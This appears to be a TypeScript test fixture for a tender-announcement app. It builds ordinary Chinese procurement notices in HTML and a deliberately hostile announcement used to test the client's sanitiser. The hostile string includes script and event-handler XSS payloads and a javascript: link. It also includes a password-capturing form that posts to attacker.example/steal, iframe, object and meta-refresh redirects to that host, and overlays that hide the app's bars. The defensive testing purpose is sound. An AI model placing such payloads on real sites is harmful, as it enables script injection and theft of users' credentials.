// The announcements of the seeded projects, as the bidding server prepares them: headings,
// paragraphs, a table of the lots, a site picture and links. One announcement carries the
// hostile markup a scraped page may hold, so the client's formatted-text view is tried on it.
// `{pictures}` stands for the base address of the pictures (answered absolute).

export interface AnnouncementFacts {
  title: string
  buyer: string
  place: string
  procurementType: string
  budget: number
  publishDate: string
  openTenderDate: string
  lots: readonly { name: string; budget: number; quantity: string }[]
}

const yuan = (amount: number) => amount.toLocaleString('en-US')

export function standardAnnouncement(facts: AnnouncementFacts): string {
  const rows = facts.lots
    .map((lot, index) => `<tr><td>${index + 1}</td><td>${lot.name}</td><td>${lot.quantity}</td><td>${yuan(lot.budget)}</td><td>详见采购需求</td></tr>`)
    .join('')
  const opening = facts.openTenderDate === '' ? '另行通知' : facts.openTenderDate
  return [
    `<h3 style="text-align:center">${facts.title}</h3>`,
    `<p><strong>项目概况：</strong>${facts.buyer}就本项目以${facts.procurementType}方式进行采购，欢迎符合资格条件的供应商参加。</p>`,
    '<h4>一、项目基本情况</h4>',
    `<p>采购人：${facts.buyer}（${facts.place}）</p>`,
    `<p>预算金额：${yuan(facts.budget)} 元；发布时间：${facts.publishDate}；开标时间：${opening}</p>`,
    '<table border="1" cellspacing="0" cellpadding="4">',
    '<thead><tr><th>包号</th><th>标的名称</th><th>数量</th><th>预算金额（元）</th><th>技术要求</th></tr></thead>',
    `<tbody>${rows}</tbody></table>`,
    '<h4>二、项目现场</h4>',
    '<p><img src="{pictures}/site-plan.svg" alt="项目现场平面示意图" width="640" height="360"></p>',
    '<h4>三、获取采购文件</h4>',
    '<p>请于公告期内登录 <a href="https://zfcg.sichuan.example/">四川政府采购网</a> 获取采购文件。</p>',
    '<p style="color:#646566">联系人：采购代理机构项目组　电话：028-8888 6666</p>',
  ].join('\n')
}

/** Each piece would run code, navigate the app or cover its bars if shown as it came. */
export const HOSTILE_ANNOUNCEMENT = [
  '<h3>成都市锦江区某单位网络安全检查服务招标公告（更正）</h3>',
  '<script>window.__hostile = "script"; alert("script")</script>',
  '<p>本公告内容以原文为准。<img src="x" onerror="window.__hostile = \'onerror\'; alert(\'onerror\')" alt="缺失的图片"></p>',
  '<p><a id="hostile-javascript" href="javascript:window.__hostile=\'javascript\'">点此查看附件</a></p>',
  '<p><a id="hostile-hash" href="#/pages/my/index">打开个人中心</a></p>',
  '<p><a id="hostile-relative" href="/pages/login/index">重新登录</a></p>',
  '<p><a id="hostile-outside" href="https://zfcg.sichuan.example/notice/1">原文链接</a></p>',
  '<iframe src="https://attacker.example/"></iframe>',
  '<form action="https://attacker.example/steal" method="post"><input name="password" placeholder="请输入密码"><button>提交</button></form>',
  '<svg onload="window.__hostile=\'svg\'"><circle r="10"></circle></svg>',
  '<object data="https://attacker.example/x.swf"></object><embed src="https://attacker.example/x.swf">',
  '<base href="https://attacker.example/"><meta http-equiv="refresh" content="0;url=https://attacker.example/">',
  '<style>.title-bar, .tab-bar { display: none !important }</style>',
  '<div id="hostile-fixed" style="position:fixed;top:0;left:0;right:0;height:40px;background:#c00;color:#fff;z-index:99999">覆盖层</div>',
  '<p>采购人：某单位　预算金额：360,000 元</p>',
].join('\n')

/** The picture every standard announcement shows: a plain site plan. */
export const SITE_PLAN_SVG = `<svg xmlns="http://www.w3.org/2000/svg" width="640" height="360" viewBox="0 0 640 360">
<rect width="640" height="360" fill="#e8f0fb"/>
<rect x="40" y="40" width="240" height="140" fill="#fff" stroke="#1c6dd0" stroke-width="4"/>
<rect x="320" y="40" width="280" height="280" fill="#fff" stroke="#1c6dd0" stroke-width="4"/>
<rect x="40" y="220" width="240" height="100" fill="#fff" stroke="#1c6dd0" stroke-width="4"/>
<text x="160" y="118" font-size="28" text-anchor="middle" fill="#1f2329">办公楼</text>
<text x="460" y="188" font-size="28" text-anchor="middle" fill="#1f2329">项目实施区</text>
<text x="160" y="278" font-size="28" text-anchor="middle" fill="#1f2329">停车场</text>
</svg>`
